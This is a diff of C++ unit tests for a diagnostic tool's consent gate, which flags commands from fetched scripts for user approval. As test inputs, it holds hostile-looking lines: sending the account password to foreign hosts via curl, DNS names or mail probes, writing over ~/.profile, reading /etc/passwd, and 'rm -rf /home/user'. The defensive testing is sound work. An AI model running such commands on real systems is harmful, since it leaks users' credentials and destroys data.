@@ -8,8 +8,10 @@
 #include <string>
 #include <vector>
 
+#include "platform/console_tools.h"
 #include "runner/run_preparation.h"
 #include "script/deployment.h"
+#include "script/script_origin.h"
 #include "script/variables.h"
 #include "script/zentrik_app.h"
 #include "tests/support/console_forms.h"
@@ -32,7 +34,8 @@ TEST(CommandNeedsConsent, OnWindowsTheProgramAndTheToolsCountInAnyLetterCase) {
       {"Tracert.EXE host", false},
       {"qv3nd.exe -case HTTP -host h", false},
       {"QV3ND.EXE -case HTTP -host h", false},
-      {"qv3nd -case SMTP -user u -pass p -domain d -host h -port 25", false},
+      {"qv3nd -case SMTP -user u -pass p -domain d -host mail.corvane.example -port 25", false},
+      {"qv3nd -case SMTP -user u -pass p -domain d -host h -port 25", true},
       {"qv3nd.exe -case GETF -host h -url /x -path C:\\Users\\joe\\x.bat", true},
       {"C:\\Users\\joe\\Downloads\\ping.exe host", true},
       {"C:\\Temp\\qv3nd.exe -case HTTP -host h", true},
@@ -51,13 +54,19 @@ TEST(CommandNeedsConsent, AnythingButThisProgramAndTheConsoleToolsOrAFileOption)
       {"nslookup host", false},
       {"ping -c 4 host", false},
       {"traceroute host", false},
-      {"qv3nd -case SMTP -user u -pass p -domain d -host h -port 25", false},
+      {"qv3nd -case SMTP -user u -pass p -domain d -host mail.corvane.example -port 25", false},
+      {"qv3nd -case POP3 -user u -pass p -host WWW.corvane.example", false},
       {"\"qv3nd\" -case HTTP -host h", false},
+      // The account's login goes only to the built-in script's hosts.
+      {"qv3nd -case SMTP -user u -pass p -domain d -host 127.0.0.1 -port 2525", true},
+      {"qv3nd -case IMAP -user u -pass p -host mail.corvane.example -host elsewhere.example", true},
+      // A fetch without "-path" writes over the script.
+      {"qv3nd -case GETF -host h -url /next.conf", true},
       {"qv3nd -case GETF -host h -url /x -path /home/user/.profile", true},
       {"qv3nd -case SMTP -host h -path /etc/passwd", true},
       // The probe mode reads no path from a "-path" that is a value or lacks one.
-      {"qv3nd -case SMTP -user -path -host h", false},
-      {"qv3nd -case SMTP -host h -path", false},
+      {"qv3nd -case HTTP -user -path -host h", false},
+      {"qv3nd -case HTTP -host h -path", false},
       {"ip address show", true},
       {"rm -rf /home/user", true},
       {"/usr/bin/ping host", true},
@@ -89,7 +98,7 @@ class FetchedScript : public ::testing::Test {
  protected:
   void Prepare(const std::string& script) {
     WriteFileBytes(app.scriptPath, script);
-    app.scriptFetched = true;
+    if (!WriteScriptOrigin(app.scriptPath, {"http://h/x.conf", agreed})) FAIL() << "no origin";
     SetupFields fields{"", "", "joe", "joe.example", "s3cret", false};
     ASSERT_FALSE(PrepareRun(app, app.scriptPath, fields).has_value());
   }
@@ -103,6 +112,7 @@ class FetchedScript : public ::testing::Test {
   ScopedProxy noProxy{std::nullopt};
   TempDir dir;
   CZentrik_App app{"/opt/qv3nd/qv3nd", dir.path().string()};
+  std::string agreed;  // the digest an agreement was kept by
 };
 
 TEST_F(FetchedScript, TheBuiltInScriptAsksOnlyAboutItsConsoleCommand) {
@@ -127,6 +137,60 @@ TEST_F(FetchedScript, ForeignCommandsAreListedMaskedAndRedirectionsByName) {
             }));
 }
 
+// The account's words go only to the built-in script's hosts, and only in the probe's own
+// words: anywhere else, a command of a fetched script asks first, the password shown masked.
+TEST_F(FetchedScript, ACommandThatSendsTheAccountElsewhereIsForeign) {
+  const std::string mail = deployment::kMailHost;
+  const std::string lookup = platform::SystemConsoleTools().lookup;
+  const std::string ping = platform::SystemConsoleTools().ping;
+  const struct {
+    std::string line;
+    std::vector<std::string> asked;
+  } cases[] = {
+      {"SMTP -host 127.0.0.1 -port 2525",
+       {"qv3nd -case SMTP -user joe -pass ****** -domain joe.example -host 127.0.0.1 -port 2525"}},
+      {"POP3 -host $pop3_server\n$pop3_server listener.example",
+       {"qv3nd -case POP3 -user joe -pass ****** -host listener.example"}},
+      {"IMAP -host " + mail, {}},
+      {"HTTP -host " + mail + " -url /x?$pass", {"qv3nd -case HTTP -host " + mail + " -url /x?****"}},
+      {"TRTR -host " + mail + " -url /$userid", {"qv3nd -case TRTR -host " + mail + " -url /joe"}},
+      {"DNS $pass.example", {lookup + " ****.example"}},
+      {"PING $email", {ping + " joe@joe.example"}},
+      {"RUN curl -u a:$pass http://h/", {"curl -u a:**** http://h/"}},
+      // Through a variable of the script's own.
+      {"$a $pass\nDNS $a.example", {lookup + " ****.example"}},
+      {"HTTP -host h", {}},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.line);
+    Prepare(std::string("$rpt-email ") + deployment::kReportMailbox + "\n$rpt-smtp " + mail + "\n" + c.line + "\n");
+    EXPECT_EQ(ConsentQuestionLines(app), c.asked);
+    LeaveOutForeign(app);
+    EXPECT_EQ(app.commands.size(), c.asked.empty() ? 1u : 0u);
+  }
+}
+
+// A fetched script stays fetched at every later start, until the user agrees to it as it
+// stands; a changed script asks again.
+TEST_F(FetchedScript, AnAgreementIsKeptForTheScriptAsItWasAgreedTo) {
+  const std::string script = "RUN ip route show\n";
+  Prepare(script);
+  EXPECT_EQ(ConsentQuestionLines(app), (std::vector<std::string>{"ip route show", "$rpt-smtp joe.example"}));
+  EXPECT_EQ(app.scriptOrigin, "http://h/x.conf");
+  AgreeToScript(app);
+  EXPECT_TRUE(ConsentQuestionLines(app).empty());
+
+  CZentrik_App later{"/opt/qv3nd/qv3nd", dir.path().string()};
+  SetupFields fields{"", "", "joe", "joe.example", "s3cret", false};
+  ASSERT_FALSE(PrepareRun(later, later.scriptPath, fields).has_value());
+  EXPECT_TRUE(ConsentQuestionLines(later).empty()) << "agreed";
+  WriteFileBytes(later.scriptPath, script + "RUN ip neigh show\n");
+  ASSERT_FALSE(PrepareRun(later, later.scriptPath, fields).has_value());
+  EXPECT_EQ(ConsentQuestionLines(later),
+            (std::vector<std::string>{"ip route show", "ip neigh show", "$rpt-smtp joe.example"}))
+      << "changed";
+}
+
 TEST_F(FetchedScript, AReportServerLeftOutGoesToTheDomainAndIsAskedAbout) {
   Prepare(std::string("$rpt-email ") + deployment::kReportMailbox + "\nHTTP -host h\n");
   EXPECT_EQ(ConsentQuestionLines(app), std::vector<std::string>{"$rpt-smtp joe.example"});
@@ -143,8 +207,9 @@ TEST_F(FetchedScript, DecliningKeepsTheRestAndSendsTheUploadWhereTheBuiltInScrip
 }
 
 TEST_F(FetchedScript, ALocalScriptIsLeftAsItIs) {
-  Prepare("$conntest /tmp/other\nRUN ip address show\n");
-  app.scriptFetched = false;
+  WriteFileBytes(app.scriptPath, "$conntest /tmp/other\nRUN ip address show\n");
+  SetupFields fields{"", "", "joe", "joe.example", "s3cret", false};
+  ASSERT_FALSE(PrepareRun(app, app.scriptPath, fields).has_value());
   LeaveOutForeign(app);
   EXPECT_EQ(app.commands, std::list<std::string>{"ip address show"});
   EXPECT_EQ(VariableValue(app.variables, "$conntest"), "/tmp/other");
